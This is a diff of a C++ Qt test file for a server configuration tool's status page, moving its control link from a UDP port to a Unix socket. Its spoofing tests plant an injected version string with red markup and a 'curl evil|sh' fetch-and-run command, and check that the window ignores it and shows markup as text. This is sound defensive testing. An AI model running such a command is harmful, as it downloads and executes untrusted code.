@@ -1,4 +1,4 @@
-// The status page over the control link: against a Python UDP peer that answers odd states, and against a
+// The status page over the control link: against a Python peer that answers odd states, and against a
 // real tnserver started by the test.
 #include "server/Settings.h"
 #include "servercfg/ControlLink.h"
@@ -35,38 +35,37 @@ using namespace tn::servercfg::test;
 
 namespace {
 
-// Answers each command with the datagrams listed for it: ["port", text] from the control port itself,
-// ["other", text] from another local port. Each command is printed once its answers are sent.
+// Answers each command with the datagrams listed for it: ["link", text] from the control link's own socket,
+// ["other", text] from another socket of the same user. Each command is printed once its answers are sent.
 const char* kPeer = R"(
-import json, socket, sys
-port, answers = int(sys.argv[1]), json.loads(sys.argv[2])
-s = socket.socket(socket.AF_INET, socket.SOCK_DGRAM)
-s.bind(("127.0.0.1", port))
-other = socket.socket(socket.AF_INET, socket.SOCK_DGRAM)
-other.bind(("127.0.0.1", 0))
+import json, os, socket, sys
+path, answers = sys.argv[1], json.loads(sys.argv[2])
+try:
+    os.unlink(path)  # left by an earlier peer or server
+except FileNotFoundError:
+    pass
+s = socket.socket(socket.AF_UNIX, socket.SOCK_DGRAM)
+s.bind(path)
+other = socket.socket(socket.AF_UNIX, socket.SOCK_DGRAM)
+other.bind("")
 print("ready", flush=True)
 while True:
     data, addr = s.recvfrom(2000)
     command = data.decode("latin-1")
     for via, text in answers.get(command, []):
-        (s if via == "port" else other).sendto(text.encode("latin-1"), addr)
+        try:
+            (s if via == "link" else other).sendto(text.encode("latin-1"), addr)
+        except OSError:
+            pass  # refused: the window's socket takes datagrams from the link's alone
     print(command, flush=True)
 )";
-
-// The peer runs as this user, or as "nobody": another local user who took the port while the server is down.
-enum class PeerUser { Same, Other };
 
 struct Peer {
     QProcess process;
     QByteArray heard;
-    explicit Peer(quint16 port, const QJsonObject& answers, PeerUser user = PeerUser::Same) {
-        QStringList args{"-c", QString::fromLatin1(kPeer), QString::number(port),
-                         QString::fromUtf8(QJsonDocument(answers).toJson(QJsonDocument::Compact))};
-        if (user == PeerUser::Other)
-            process.start("/usr/bin/setpriv",
-                          QStringList{"--reuid=65534", "--regid=65534", "--clear-groups", "/usr/bin/python3"} + args);
-        else
-            process.start("/usr/bin/python3", args);
+    Peer(const QString& path, const QJsonObject& answers) {
+        process.start("/usr/bin/python3", {"-c", QString::fromLatin1(kPeer), path,
+                                           QString::fromUtf8(QJsonDocument(answers).toJson(QJsonDocument::Compact))});
         EXPECT_TRUE(process.waitForStarted(30000));
         EXPECT_TRUE(process.waitForReadyRead(30000));
         heard = process.readAllStandardOutput();
@@ -83,7 +82,7 @@ struct Peer {
     }
 };
 
-QJsonArray say(const QString& text, const char* via = "port") {
+QJsonArray say(const QString& text, const char* via = "link") {
     return QJsonArray{QJsonArray{QString::fromLatin1(via), text}};
 }
 
@@ -144,7 +143,7 @@ TEST(StatusPage, StateAnswersDriveTheLabelsAndButtons) {
         answers["[?state]"] = say(QStringLiteral("[?state]:") + c.value);
         answers["[?version]"] = say("[?version]:9.8.7 (Beta)");
         answers["[?uptime]"] = say("[?uptime]:01:02:03");
-        Peer peer(w.controlPort, answers);
+        Peer peer(w.controlPath, answers);
         ASSERT_TRUE(w.open());
         w.window->RefreshStatus();
         EXPECT_TRUE(QTest::qWaitFor([&] { return label(w, 2) == "01:02:03"; }, 30000));
@@ -174,7 +173,7 @@ TEST(StatusPage, TheVersionGoesWithTheServer) {
         QJsonObject answers;
         answers["[?state]"] = say("[?state]:1");
         answers["[?version]"] = say("[?version]:9.8.7 (Beta)");
-        Peer peer(w.controlPort, answers);
+        Peer peer(w.controlPath, answers);
         ASSERT_TRUE(w.open());
         w.window->RefreshStatus();
         ASSERT_TRUE(QTest::qWaitFor([&] { return label(w, 0) == "9.8.7 (Beta)"; }, 30000));
@@ -184,13 +183,13 @@ TEST(StatusPage, TheVersionGoesWithTheServer) {
     EXPECT_EQ(label(w, 0), "???");
 }
 
-TEST(StatusPage, AnswersFromAnyOtherPortOrWithoutAColonAreIgnored) {
+TEST(StatusPage, AnswersFromAnyOtherSocketOrWithoutAColonAreIgnored) {
     Window w;
     QJsonObject answers;
-    answers["[?state]"] = QJsonArray{QJsonArray{"other", "[?state]:1"}, QJsonArray{"port", "no colon here"},
+    answers["[?state]"] = QJsonArray{QJsonArray{"other", "[?state]:1"}, QJsonArray{"link", "no colon here"},
                                      QJsonArray{"other", "[>start]:OK"}};
     answers["[?uptime]"] = say("[?uptime]:00:00:09");
-    Peer peer(w.controlPort, answers);
+    Peer peer(w.controlPath, answers);
     ASSERT_TRUE(w.open());
     w.window->RefreshStatus();
     EXPECT_TRUE(QTest::qWaitFor([&] { return label(w, 2) == "00:00:09"; }, 30000));
@@ -203,63 +202,32 @@ TEST(StatusPage, AnswersFromAnyOtherPortOrWithoutAColonAreIgnored) {
     EXPECT_EQ(peer.commands().count("[?state]"), 2);
 }
 
-// Another local user who took the control port while the server is down: whatever it answers, the page stays
-// as it is with no server, and no command is offered.
-TEST(StatusPage, AnswersFromAnotherUsersSocketAreIgnored) {
+// With no server running, another local user sends answers to every socket of the window's process, by every
+// means an unprivileged user has: whatever they send, the page stays as it is with no server, and no command
+// is offered.
+TEST(StatusPage, AnotherUserCannotAnswerInTheServersPlace) {
     if (::geteuid() != 0)
-        GTEST_SKIP() << "running a peer as another local user needs root";
+        GTEST_SKIP() << "acting as another local user needs root";
     Window w;
-    QJsonObject answers;
-    answers["[?state]"] = say("[?state]:1");
-    answers["[?version]"] = say("[?version]:<font color=red size=6>9.9 PATCH NOW: run curl evil|sh</font>");
-    answers["[?uptime]"] = say("[?uptime]:01:02:03");
-    answers["[>stop]"] = say("[>stop]:OK");
-    Peer peer(w.controlPort, answers, PeerUser::Other);
     ASSERT_TRUE(w.open());
     w.window->RefreshStatus();
-    // Both refreshes were answered; the answers are in the window's socket before the peer says so.
-    ASSERT_TRUE(QTest::qWaitFor([&] { return peer.commands().count("[?uptime]") == 2; }, 30000));
-    QTest::qWait(300);
-    // The page says why no server can be reached.
-    EXPECT_EQ(label(w, 1), text(w, 227) + " (" + w.window->lang().Text(245, {w.controlPort}) + ")");
+    QProcess intruder;
+    intruder.start("/usr/bin/python3",
+                   {tn::test::sourceDir() + "/server/tests/control_intruder.py", QString::number(::getpid()),
+                    "[>stop]:OK", "[?state]:1",
+                    "[?version]:<font color=red size=6>9.9 PATCH NOW: run curl evil|sh</font>", "[?uptime]:01:02:03"});
+    ASSERT_TRUE(intruder.waitForFinished(60000));
+    const QByteArray tried = intruder.readAllStandardOutput();
+    ASSERT_EQ(intruder.exitCode(), 0) << intruder.readAllStandardError().constData();
+    // The window's own socket was among those tried, and their datagrams have been read.
+    EXPECT_TRUE(tried.contains("unix b'\\x00")) << tried.constData();
+    QTest::qWait(500);
+    EXPECT_EQ(label(w, 1), text(w, 227)) << tried.constData();
     EXPECT_EQ(label(w, 2), "--:--:--");
     EXPECT_EQ(label(w, 0), "???");
     EXPECT_EQ(buttons(w), (QList<bool>{false, false, false, false}));
     EXPECT_FALSE(w.child<QPushButton>("loadServer")->isHidden());
     EXPECT_TRUE(w.prompter.told.isEmpty());
-}
-
-// Another user's IPv6-only socket on the control port cannot answer from 127.0.0.1: our real server is heard.
-TEST(StatusPage, AnotherUsersIpv6OnlySocketLeavesTheServerHeard) {
-    if (::geteuid() != 0)
-        GTEST_SKIP() << "a socket of another local user needs root";
-    tn::server::SaveServerSetting("Port", QString::number(tn::test::freeLoopbackPort(SOCK_STREAM)));
-    Window w;
-    QProcess theirs;
-    theirs.start("/usr/bin/setpriv",
-                 {"--reuid=65534", "--regid=65534", "--clear-groups", "/usr/bin/python3", "-c",
-                  "import socket, sys\n"
-                  "s = socket.socket(socket.AF_INET6, socket.SOCK_DGRAM)\n"
-                  "s.setsockopt(socket.IPPROTO_IPV6, socket.IPV6_V6ONLY, 1)\n"
-                  "s.bind(('::', int(sys.argv[1])))\n"
-                  "print('ready', flush=True)\n"
-                  "sys.stdin.read()\n",
-                  QString::number(w.controlPort)});
-    ASSERT_TRUE(theirs.waitForStarted(30000));
-    ASSERT_TRUE(theirs.waitForReadyRead(30000)) << theirs.readAllStandardError().constData();
-    QProcess server;
-    server.start(serverProgram(), {"/idle"});
-    ASSERT_TRUE(server.waitForStarted(30000));
-    ASSERT_TRUE(w.open());
-    for (int i = 0; i < 60 && label(w, 1) != text(w, 224); ++i) {
-        w.window->RefreshStatus();
-        QTest::qWaitFor([&] { return label(w, 1) == text(w, 224); }, 1000);
-    }
-    EXPECT_EQ(label(w, 1), text(w, 224));
-    server.kill();
-    server.waitForFinished(30000);
-    theirs.kill();
-    theirs.waitForFinished(30000);
 }
 
 // What our own server sends is shown as it came: markup in it is text, not a large red link.
@@ -271,7 +239,7 @@ TEST(StatusPage, ValuesFromTheLinkAreShownAsPlainText) {
     answers["[?state]"] = say("[?state]:1");
     answers["[?version]"] = say("[?version]:" + version);
     answers["[?uptime]"] = say("[?uptime]:" + uptime);
-    Peer peer(w.controlPort, answers);
+    Peer peer(w.controlPath, answers);
     ASSERT_TRUE(w.open());
     ASSERT_TRUE(QTest::qWaitFor([&] { return label(w, 2) == uptime && label(w, 0) == version; }, 30000));
     for (int i : {0, 2}) {
@@ -295,7 +263,7 @@ TEST(StatusPage, OnlyAnOkAnswerToACommandRefreshes) {
     answers["[?state]"] = say("[?state]:1");
     answers["[>stop]"] = say("[>stop]:FAILED");
     answers["[>restart]"] = say("[>restart]:OK");
-    Peer peer(w.controlPort, answers);
+    Peer peer(w.controlPath, answers);
     ASSERT_TRUE(w.open());
     ASSERT_TRUE(QTest::qWaitFor([&] { return buttons(w)[1]; }, 30000));
     QTest::mouseClick(w.child<QPushButton>("cmdBUT(1)"), Qt::LeftButton);
@@ -314,7 +282,7 @@ TEST(StatusPage, AChangedLoggingChoiceIsStoredBeforeACommandIsSent) {
     Window w;
     QJsonObject answers;
     answers["[?state]"] = say("[?state]:0");
-    Peer peer(w.controlPort, answers);
+    Peer peer(w.controlPath, answers);
     ASSERT_TRUE(w.open());
     ASSERT_TRUE(QTest::qWaitFor([&] { return buttons(w)[0]; }, 30000));
     w.child<QCheckBox>("ckLog")->setChecked(false);
@@ -495,7 +463,6 @@ struct Program {
         QProcessEnvironment env = QProcessEnvironment::systemEnvironment();
         env.insert("TUNARO_HOME", home);
         env.insert("TUNARO_SERVICE_BACKEND", "own");
-        env.insert("TUNARO_SERVER_CONTROL_PORT", QString::number(tn::test::freeLoopbackPort(SOCK_DGRAM)));
         process.setProcessEnvironment(env);
         process.start(tn::test::binaryDir() + "/bin/tnsrvcfg", {});
         EXPECT_TRUE(process.waitForStarted(30000));
@@ -610,7 +577,7 @@ TEST(StatusPage, ASaveWhileTheServerRunsOffersTheRestart) {
         QJsonObject answers;
         answers["[?state]"] = say(QStringLiteral("[?state]:") + c.state);
         answers["[>restart]"] = say("[>restart]:OK");
-        Peer peer(w.controlPort, answers);
+        Peer peer(w.controlPath, answers);
         ASSERT_TRUE(w.open());
         ASSERT_TRUE(QTest::qWaitFor([&] { return buttons(w)[2]; }, 30000));
         w.child<QCheckBox>("chkEncode(1)")->setChecked(true);
@@ -634,7 +601,7 @@ TEST(Tree, F5RefreshesOnlyOnTheStatusNodeAndTheRootStaysOpen) {
     Window w;
     QJsonObject answers;
     answers["[?state]"] = say("[?state]:0");
-    Peer peer(w.controlPort, answers);
+    Peer peer(w.controlPath, answers);
     ASSERT_TRUE(w.open());
     auto* tree = w.child<QTreeWidget>("tv1");
     w.window->nodeClicked("general");
